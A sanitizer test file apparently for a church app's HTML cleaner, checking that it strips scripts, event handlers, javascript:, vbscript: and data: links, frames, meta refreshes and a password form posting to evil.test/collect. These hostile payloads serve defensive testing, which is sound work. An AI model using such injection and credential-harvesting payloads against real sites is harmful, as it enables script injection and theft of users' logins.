import { describe, expect, it } from 'vitest';
import { addressAllowed, cleanChurchHtml, shouldRewriteLinks } from './html-clean';

const parse = (html: string) => {
  const t = document.createElement('template');
  t.innerHTML = html;
  return t.content;
};

describe('cleanChurchHtml', () => {
  // [what, input, selector that must be gone or kept, kept?]
  const cases: Array<[string, string, string, boolean]> = [
    ['script element', '<p>a</p><script>window.x=1</script>', 'script', false],
    ['object and embed', '<object data="https://x.test/a.swf"></object><embed src="https://x.test/b">', 'object, embed', false],
    ['base and meta', '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test">', 'base, meta', false],
    ['event handler', '<img src="https://x.test/a.png" onerror="window.x=1">', '[onerror]', false],
    ['srcdoc frame', '<iframe srcdoc="<script>parent.x=1</script>"></iframe>', '[srcdoc]', false],
    ['javascript link', '<a href="javascript:alert(1)">x</a>', 'a[href]', false],
    ['spaced javascript link', '<a href=" java\tscript:alert(1)">x</a>', 'a[href]', false],
    ['editor copy of a script link', '<a data-cke-saved-href="javascript:alert(1)" href="https://a.test">x</a>', '[data-cke-saved-href]', false],
    ['javascript frame', '<iframe src="javascript:alert(1)"></iframe>', 'iframe[src]', false],
    ['mailto frame', '<iframe src="mailto:a@b.test"></iframe>', 'iframe[src]', false],
    ['data page link', '<a href="data:text/html,<script>x</script>">x</a>', 'a[href]', false],
    ['data frame', '<iframe src="data:text/html,hi"></iframe>', 'iframe[src]', false],
    ['svg data picture on a video', '<video src="data:video/mp4;base64,AAAA"></video>', 'video[src]', false],
    ['sms link', '<a href="sms:+15550100">x</a>', 'a[href]', false],
    ['a forged link marker', '<span data-rich-link="https://evil.test">x</span>', '[data-rich-link]', false],
    ['inline style', '<p style="color: rgb(120, 20, 20)">x</p>', 'p[style]', true],
    ['style element', '<style>ion-app { display: none }</style><p class="hymn">x</p>', 'style', false],
    ['form that posts elsewhere', '<form action="http://evil.test/collect"><input type="password" name="pw" class="fill"></form>', 'form', false],
    ['form field kept out of its form', '<form action="http://evil.test/collect"><input type="password" name="pw" class="fill"></form>', 'input.fill', true],
    ['button posting elsewhere', '<button formaction="http://evil.test/collect">Go</button>', '[formaction]', false],
    ['stylesheet link', '<link rel="stylesheet" href="https://evil.test/app.css">', 'link', false],
    ['script in an attribute ending in href', '<span data-x-href="javascript:alert(1)">x</span>', '[data-x-href]', false],
    ['data page in an attribute ending in src', '<div data-lazy-src="data:text/html,<script>x</script>">x</div>', '[data-lazy-src]', false],
    ['web address in an attribute ending in src', '<img data-lazy-src="https://x.test/a.jpg" src="https://x.test/a.jpg">', 'img[data-lazy-src]', true],
    ['script picture set', '<img src="https://x.test/a.jpg" srcset="javascript:alert(1) 1x">', 'img[srcset]', false],
    ['https frame', '<iframe src="https://www.youtube.com/embed/abc" allowfullscreen frameborder="0"></iframe>', 'iframe[src][allowfullscreen]', true],
    ['picture', '<img src="https://x.test/a.jpg" alt="Choir">', 'img[src][alt]', true],
    ['inline picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img[src]', true],
    ['web, mail and phone links', '<a href="https://a.test">1</a><a href="mailto:office@a.test">2</a><a href="tel:+15550100">3</a>', 'a[href]:nth-of-type(3)', true],
    ['relative link', '<a href="/events">x</a>', 'a[href]', true],
    ['editor link attribute', '<a href="https://a.test" data-cke-saved-href="https://a.test">x</a>', 'a[data-cke-saved-href]', true],
    ['form field with class and id', '<input type="text" class="fill" id="blank_1" style="width: 90px;">', 'input.fill#blank_1[style]', true],
    ['formatting', '<h2>T</h2><ul><li><strong>b</strong> <em>i</em></li></ul><table><tr><td>c</td></tr></table>', 'h2, strong, em, td', true],
  ];

  it.each(cases)('%s', (_what, input, selector, kept) => {
    const out = parse(cleanChurchHtml(input));
    expect(out.querySelector(selector) !== null).toBe(kept);
  });

  it('keeps the text around what it drops', () => {
    expect(cleanChurchHtml('<p>Sunday <script>x()</script>at 10</p>')).toBe('<p>Sunday at 10</p>');
  });

  it('sandboxes every frame without top navigation, whatever sandbox it brought', () => {
    const frames = parse(
      cleanChurchHtml('<iframe src="https://a.test/x"></iframe><iframe src="https://b.test/y" sandbox="allow-top-navigation allow-scripts" referrerpolicy="unsafe-url"></iframe>'),
    ).querySelectorAll('iframe');
    expect(frames.length).toBe(2);
    for (const f of Array.from(frames)) {
      expect(f.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin allow-forms allow-popups allow-presentation');
      expect(f.getAttribute('referrerpolicy')).toBe('strict-origin-when-cross-origin');
    }
  });

  it('keeps the text of a link whose address goes', () => {
    const a = parse(cleanChurchHtml('<p><a href="data:text/html,hi">Read this</a></p>')).querySelector('a')!;
    expect(a.hasAttribute('href')).toBe(false);
    expect(a.textContent).toBe('Read this');
  });

  it('gives new-window links a safe rel', () => {
    const a = parse(cleanChurchHtml('<a href="https://a.test" target="_blank" rel="opener">x</a>')).querySelector('a')!;
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each([null, undefined, '', '   ', 42])('turns %s into text without markup', (v) => {
    expect(() => cleanChurchHtml(v)).not.toThrow();
    expect(cleanChurchHtml(v)).toBe(v === 42 ? '42' : '');
  });
});

describe('addressAllowed', () => {
  it.each([
    ['img', 'src', 'data:image/jpeg;base64,AA', true],
    ['a', 'href', 'data:image/jpeg;base64,AA', false],
    ['iframe', 'src', 'https://a.test', true],
    ['iframe', 'src', '//a.test/x', false],
    ['a', 'href', 'HTTPS://A.TEST', true],
    ['a', 'href', 'file:///etc/passwd', false],
    ['a', 'href', 'vbscript:x', false],
    ['a', 'href', '#top', true],
  ])('%s %s %s -> %s', (tag, attr, value, ok) => {
    expect(addressAllowed(tag, attr, value)).toBe(ok);
  });
});

describe('shouldRewriteLinks', () => {
  it.each([
    ['ios', '<p><a href="https://a.test">x</a></p>', true],
    ['ios', '<p><A HREF="https://a.test">x</A></p>', true],
    ['ios', '<audio src="https://a.test/x.mp3"></audio><abbr>x</abbr>', false],
    ['android', '<a href="https://a.test">x</a>', false],
    ['web', '<a href="https://a.test">x</a>', false],
  ] as const)('%s %s -> %s', (platform, html, yes) => {
    expect(shouldRewriteLinks(platform, html)).toBe(yes);
  });
});
